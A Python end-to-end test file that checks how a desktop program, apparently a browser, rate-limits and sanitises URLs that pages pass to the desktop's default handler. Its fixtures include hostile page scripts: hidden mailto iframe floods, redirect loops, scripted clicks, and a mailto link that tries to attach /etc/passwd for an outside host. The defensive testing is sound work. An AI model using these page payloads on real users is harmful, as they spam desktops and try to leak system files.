"""What a page can make the program hand to the desktop's default handler (the recorder):
only with a user action in the window, or rarely, never in a flood, and only what the
desktop should get."""

import time

import test_navigation as nav
from harness import E2ETestCase

# How long a flood runs before its launches are counted.
FLOOD = 4.0

PAGE = """<!doctype html><meta charset="utf-8"><title>Hand-outs</title>
<script src="/__harness.js"></script>
<style>body {{ margin: 0 }} a, button {{ position: absolute; left: 20px; width: 300px;
 height: 40px; display: block; }}</style>
<button id="go" style="top: 20px">go</button>
<button id="ping" style="top: 80px" onclick="reportToHarness('ping', {{}})">ping</button>
{body}
<script>{script}</script>
"""


def page(body="", script=""):
    return PAGE.format(body=body, script=script)


# What a page does to the desktop, started at load or by the "go" button.
HIDDEN_MAIL_FRAMES = """
function flood() {
  for (let i = 0; i < 300; ++i) {
    const frame = document.createElement('iframe');
    frame.style.display = 'none';
    frame.src = 'mailto:frame' + i + '@outside.example';
    document.body.appendChild(frame);
  }
}"""
MAIL_LOOP = """
function flood() {
  let n = 0;
  setInterval(() => { location.href = 'mailto:loop@outside.example?n=' + n++; }, 20);
}"""
FLOOD_AFTER_LOAD = "\naddEventListener('load', () => setTimeout(flood, 100));"


class HandOutTestCase(E2ETestCase):
    def start_on(self, content, program="tessaly"):
        """A fresh program (fresh limits) on `content`; returns it and its load report."""
        self.env.server.add_page("/inbox", content)
        app, load = self.start_and_load(program)
        self.addCleanup(app.kill)
        return app, load

    def launches_during(self, seconds, since_count=0):
        time.sleep(seconds)
        return self.env.recorded_urls()[since_count:]


class FloodTest(HandOutTestCase):
    def test_a_page_alone_gets_at_most_one_launch_per_ten_seconds(self):
        # (flood started once the page has loaded, the addresses it asks for, launches
        # allowed in FLOOD seconds)
        cases = [
            # Mail addresses need the user: the engine does not say which frame asked.
            ("hidden mail frames", HIDDEN_MAIL_FRAMES, "mailto:frame", 0),
            ("main-frame mail loop", MAIL_LOOP, "mailto:loop", 0),
        ]
        for name, script, prefix, allowed in cases:
            with self.subTest(flood=name):
                app, _ = self.start_on(page(script=script + FLOOD_AFTER_LOAD))
                time.sleep(FLOOD)
                launches = [u for u in self.env.recorded_urls() if u[0].startswith(prefix)]
                app.kill()
                print(f"{name}: {len(launches)} launches in {FLOOD} s", flush=True)
                self.assertEqual(len(launches), allowed, launches[:5])

    def test_a_page_started_web_address_goes_out_once_per_ten_seconds(self):
        # A script sends the window to one outside site and, seconds later (time enough for
        # the engine's process for that site to ask), to another; no user action. The
        # first goes out, the second is within ten seconds of it and does not.
        app, _ = self.start_on(page(script="""
addEventListener('load', () => {
  setTimeout(() => { location.href = 'https://outside.example/by-script/first'; }, 300);
  setTimeout(() => { location.href = 'https://outside.example/by-script/second'; }, 4300);
});
"""))
        launches = self.launches_during(8.0)
        app.kill()
        self.assertEqual(launches, [["https://outside.example/by-script/first"]])

    def test_a_user_action_lets_one_address_through(self):
        # The user's click starts the flood of hidden mail frames: one goes out.
        app, load = self.start_on(page(script=HIDDEN_MAIL_FRAMES + "\ngo.onclick = flood;"))
        t0 = time.monotonic()
        app.click_element("go", load)
        first = self.env.wait_for_recorded(1)[0]
        self.assertTrue(first[0].startswith("mailto:frame"), first)
        launches = self.launches_during(FLOOD)
        self.assertEqual(len(launches), 1, launches[:5])
        # The page is still there and answers.
        app.click_element("ping", load)
        self.env.server.wait_for_report("ping", since=t0)

    def test_a_script_click_is_not_a_user_action(self):
        app, load = self.start_on(page(
            body='<a id="mail" style="top: 140px" href="mailto:scripted@outside.example">m</a>',
            script="setTimeout(() => document.getElementById('mail').click(), 300);"))
        self.assertEqual(self.launches_during(2.0), [])
        # The user's own click on the same link goes out.
        app.click_element("mail", load)
        self.assertEqual(self.env.wait_for_recorded(1), [["mailto:scripted@outside.example"]])


class KeyReasonTest(HandOutTestCase):
    """Keys the user presses are reasons for a hand-out only when pressed, not while held
    (auto-repeat) and not when typing; a click the page's script made is never the user's."""

    TYPED = "the quick brown fox jumps over th"  # 33 characters

    def x(self, app, *argv):
        app.env.screen._x("xdotool", "mousemove", "--window", str(app.window), "5", "5", *argv)

    def test_typing_and_holding_a_key_are_no_reasons(self):
        # (what the user does, the page's listener asking for a mail address each time,
        # launches allowed: mail addresses go out only for a user action)
        cases = [
            ("33 characters typed into a field",
             lambda app: self.x(app, "type", "--delay", "100", self.TYPED),
             "field.addEventListener('input', () => { location.href = "
             "'mailto:typed@outside.example?n=' + n++; });", "mailto:typed", 0),
            ("Down held for 3 s",
             lambda app: (self.x(app, "keydown", "Down"), time.sleep(3.0),
                          self.x(app, "keyup", "Down")),
             "addEventListener('keydown', (e) => { if (e.key === 'ArrowDown') location.href = "
             "'mailto:held@outside.example?n=' + n++; });", "mailto:held", 1),
        ]
        for name, act, script, prefix, allowed in cases:
            with self.subTest(case=name):
                app, _ = self.start_on(page(
                    body='<input id="field" style="position:absolute;top:140px">',
                    script="let n = 0; field.focus();\n" + script))
                app.wait_painted()
                act(app)
                time.sleep(1.0)  # the last asks have been answered
                launches = [u for u in self.env.recorded_urls() if u[0].startswith(prefix)]
                app.kill()
                print(f"{name}: {len(launches)} launches", flush=True)
                self.assertEqual(len(launches), allowed, launches[:5])

    def test_a_click_the_page_made_never_follows_the_users_action(self):
        # The page clicks an outside link by script once at load (its slow allowance) and
        # again in each of the user's clicks on a button: only the first goes out.
        app, load = self.start_on(page(
            body='<a id="out" style="top: 140px" href="https://outside.example/scripted">o</a>',
            script="go.onclick = () => out.click();\n"
                   "addEventListener('load', () => setTimeout(() => out.click(), 300));"))
        self.assertEqual(self.env.wait_for_recorded(1), [["https://outside.example/scripted"]])
        for _ in range(3):
            app.click_element("go", load)
            time.sleep(0.7)
        launches = self.launches_during(1.5)
        print(f"script clicks after the user's: {len(launches)} launches", flush=True)
        self.assertEqual(launches, [["https://outside.example/scripted"]])
        # The user's own click on the link still goes out at once.
        app.click_element("out", load)
        self.assertEqual(self.env.wait_for_recorded(2)[1], ["https://outside.example/scripted"])


class HandedOutFormTest(HandOutTestCase):
    def test_what_leaves_the_program(self):
        long_address = "https://outside.example/" + "a" * 40000
        app, load = self.start_on(page(body=f"""
<a id="cred" style="top: 140px" href="https://user:secret@outside.example/cred?q#f">cred</a>
<a id="mail" style="top: 200px"
   href="mailto:a@outside.example?attach=/etc/passwd&amp;subject=Hi&amp;X-Mailer=x&amp;body=b">m</a>
<a id="long" style="top: 260px" href="{long_address}">long</a>
<a id="long-mail" style="top: 320px" href="mailto:a@outside.example?body={'b' * 40000}">lm</a>
"""))
        cases = [
            ("cred", ["https://outside.example/cred?q#f"]),
            ("mail", ["mailto:a@outside.example?subject=Hi&body=b"]),
            # Too long for the desktop: dropped, not shortened.
            ("long", None),
            ("long-mail", None),
        ]
        for element_id, expected in cases:
            with self.subTest(link=element_id):
                before = len(self.env.recorded_urls())
                t0 = time.monotonic()
                app.click_element(element_id, load)
                if expected is None:
                    self.assertEqual(self.launches_during(nav.SETTLE, before), [])
                else:
                    self.assertEqual(self.env.wait_for_recorded(before + 1)[before:], [expected])
                app.click_element("ping", load)
                self.env.server.wait_for_report("ping", since=t0)
        contacted = self.env.server.hosts_contacted()
        self.assertNotIn("outside.example", contacted)
